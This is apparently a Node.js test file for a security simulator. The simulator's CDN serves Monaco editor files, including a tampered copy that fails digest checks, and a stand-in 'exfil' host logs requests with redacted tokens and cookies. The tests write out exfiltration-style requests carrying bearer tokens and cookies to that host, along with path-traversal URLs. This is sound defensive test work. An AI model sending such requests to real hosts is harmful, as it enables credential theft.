// The cdn and exfil hosts, reached by name through the simulator's proxy as a browser would.
import assert from 'node:assert/strict';
import { createHash } from 'node:crypto';
import { readFileSync } from 'node:fs';
import { request as httpRequest } from 'node:http';
import { request as httpsRequest } from 'node:https';
import { connect as tlsConnect } from 'node:tls';
import { after, before, beforeEach, describe, test } from 'node:test';
import { CDN_FILES } from '../src/fixtures/extensions.mjs';
import { startSimulator } from '../src/index.mjs';
import { user } from '../test-support/helpers.mjs';

let sim;
before(async () => {
  sim = await startSimulator();
});
after(() => sim?.stop());
beforeEach(() => sim.control('POST', '/control/reset'));

const proxy = () => new URL(sim.outsideProxy);

// Resolves the proxy's answer to CONNECT and, when it opened a tunnel, the socket.
function tunnel(target) {
  return new Promise((resolve, reject) => {
    const req = httpRequest({ host: proxy().hostname, port: proxy().port, method: 'CONNECT', path: target });
    req.on('connect', (res, socket) => resolve({ status: res.statusCode, socket }));
    req.on('error', reject);
    req.end();
  });
}

/** One request to `url` over a proxy tunnel; resolves {status, headers, text}. */
async function viaProxy(url, { method = 'GET', headers = {}, body } = {}) {
  const { hostname, port: given, pathname, search } = new URL(url);
  const port = given || '443';
  const { status, socket } = await tunnel(`${hostname}:${port}`);
  if (status !== 200) return { status, tunnel: false };
  const ca = readFileSync(sim.caPath);
  return new Promise((resolve, reject) => {
    const req = httpsRequest(
      {
        method,
        path: pathname + search,
        headers: { Host: given ? `${hostname}:${port}` : hostname, ...headers },
        createConnection: () => tlsConnect({ socket, servername: hostname, ca }),
      },
      (res) => {
        let text = '';
        res.on('data', (c) => (text += c));
        res.on('end', () => resolve({ status: res.statusCode, headers: res.headers, text }));
      },
    );
    req.on('error', reject);
    req.end(body);
  });
}

/** A plain-http request through the proxy, which names the absolute address. */
function plainViaProxy(url) {
  return new Promise((resolve, reject) => {
    const req = httpRequest({ host: proxy().hostname, port: proxy().port, path: url, headers: { Host: new URL(url).host } }, (res) => {
      res.resume();
      res.on('end', () => resolve({ status: res.statusCode }));
    });
    req.on('error', reject);
    req.end();
  });
}

const logOf = async (origin) => (await sim.control('GET', `/control/requests?origin=${origin}`)).requests;

describe('cdn host', () => {
  test('serves its fixture scripts to anyone, without credentials, and logs each request with its headers', async () => {
    const [path, text] = Object.entries(CDN_FILES)[0];
    const served = await viaProxy(`https://cdn.sim.test:8444${path}`, { headers: { Origin: 'null' } });
    assert.equal(served.status, 200);
    assert.equal(served.text, text);
    assert.equal(served.headers['access-control-allow-origin'], '*');
    assert.equal(served.headers['access-control-allow-credentials'], undefined);
    assert.match(served.headers['content-type'], /^text\/javascript/);
    const missing = await viaProxy('https://CDN.SIM.TEST:8444/ext/none.js', {
      headers: { Authorization: `Bearer ${user(sim, 'acme', 'ada@acme.test').token}` },
    });
    assert.equal(missing.status, 404);
    assert.deepEqual(
      (await logOf('cdn')).map((r) => [r.method, r.url, r.bearerClass, r.headers.origin ?? null]),
      [
        ['GET', `https://cdn.sim.test:8444${path}`, 'absent', 'null'],
        ['GET', 'https://cdn.sim.test:8444/ext/none.js', 'session', null],
      ],
    );
    assert.deepEqual(await logOf('exfil'), []);
    assert.deepEqual(await logOf('main'), []);
  });
});

describe('the code editor on the cdn host', () => {
  const digests = JSON.parse(readFileSync(new URL('../../web/core/editor/monacoDigests.json', import.meta.url), 'utf8')).files;
  const sha384 = (text) => `sha384-${createHash('sha384').update(text, 'utf8').digest('base64')}`;
  const at = (copy, path) => `https://cdn.sim.test/monaco-editor${copy}@0.45.0/min/vs/${path}`;

  test('serves the package files as the digest list has them, and a copy whose main script is changed', async () => {
    for (const path of ['loader.js', 'editor/editor.main.js', 'language/json/jsonWorker.js']) {
      const served = await viaProxy(at('', path));
      assert.equal(served.status, 200, path);
      assert.equal(served.headers['access-control-allow-origin'], '*');
      assert.equal(sha384(served.text), digests[path], path);
    }
    assert.match((await viaProxy(at('', 'editor/editor.main.css'))).headers['content-type'], /^text\/css/);
    assert.equal(sha384((await viaProxy(at('-tampered', 'loader.js'))).text), digests['loader.js']);
    const changed = await viaProxy(at('-tampered', 'editor/editor.main.js'));
    assert.equal(changed.status, 200);
    assert.notEqual(sha384(changed.text), digests['editor/editor.main.js']);
  });

  test("serves under the package's public path the copy the control chose, the published one after a reset", async () => {
    const main = 'https://cdn.sim.test/npm/monaco-editor@0.45.0/min/vs/editor/editor.main.js';
    assert.equal(sha384((await viaProxy(main)).text), digests['editor/editor.main.js']);
    await sim.control('PUT', '/control/cdn/editor-copy', { copy: 'tampered' });
    assert.notEqual(sha384((await viaProxy(main)).text), digests['editor/editor.main.js']);
    await sim.control('POST', '/control/reset');
    assert.equal(sha384((await viaProxy(main)).text), digests['editor/editor.main.js']);
    await assert.rejects(sim.control('PUT', '/control/cdn/editor-copy', { copy: 'other' }));
  });

  test('answers 404 for files outside the package and other versions', async () => {
    for (const url of [
      at('', 'none.js'),
      at('', '%2e%2e/%2e%2e/package.json'),
      at('', '..%2f..%2fpackage.json'),
      'https://cdn.sim.test/monaco-editor@0.44.0/min/vs/loader.js',
    ]) {
      assert.equal((await viaProxy(url)).status, 404, url);
    }
  });
});

describe('exfil host', () => {
  test('accepts any request on any port or scheme and logs every hit, a secret only classed', async () => {
    const token = user(sim, 'acme', 'ada@acme.test').token;
    const cases = [
      ['GET', 'https://exfil.sim.test:8445/f?token=abc&q=1', {}, 200],
      [
        'POST',
        'https://exfil.sim.test:8445/form',
        { body: 'a=1', headers: { 'Content-Type': 'application/x-www-form-urlencoded', Cookie: 'sid=1' } },
        204,
      ],
      ['GET', 'https://exfil.sim.test:443/i', { headers: { Authorization: 'Bearer forged' } }, 200],
      ['GET', 'https://exfil.sim.test:8445/t', { headers: { Authorization: `Bearer ${token}` } }, 200],
    ];
    for (const [method, url, opts, status] of cases) assert.equal((await viaProxy(url, { method, ...opts })).status, status, url);
    assert.equal((await plainViaProxy('http://exfil.sim.test/plain')).status, 200);
    const log = await logOf('exfil');
    assert.deepEqual(
      log.map((r) => [r.method, r.url, r.bearerClass, r.cookie]),
      [
        ['GET', 'https://exfil.sim.test:8445/f?token=%5Bredacted%5D&q=1', 'absent', false],
        ['POST', 'https://exfil.sim.test:8445/form', 'absent', true],
        ['GET', 'https://exfil.sim.test/i', 'other', false],
        ['GET', 'https://exfil.sim.test:8445/t', 'session', false],
        ['GET', 'http://exfil.sim.test/plain', 'absent', false],
      ],
    );
    const text = JSON.stringify(log);
    assert.ok(!text.includes(token) && !text.includes('forged') && !text.includes('sid=1'));
  });

  test('the proxy refuses every other host, and a reset empties both logs', async () => {
    await viaProxy('https://exfil.sim.test:8445/x');
    for (const target of ['example.com:443', '127.0.0.1:443', 'cdn.sim.test.evil:443'])
      assert.equal((await tunnel(target)).status, 403, target);
    assert.equal((await plainViaProxy('http://example.com/')).status, 403);
    assert.equal((await logOf('exfil')).length, 1);
    await sim.control('POST', '/control/reset');
    assert.deepEqual([await logOf('cdn'), await logOf('exfil')], [[], []]);
    await assert.rejects(sim.control('GET', '/control/requests?origin=elsewhere'), (err) => err.status === 422);
  });
});
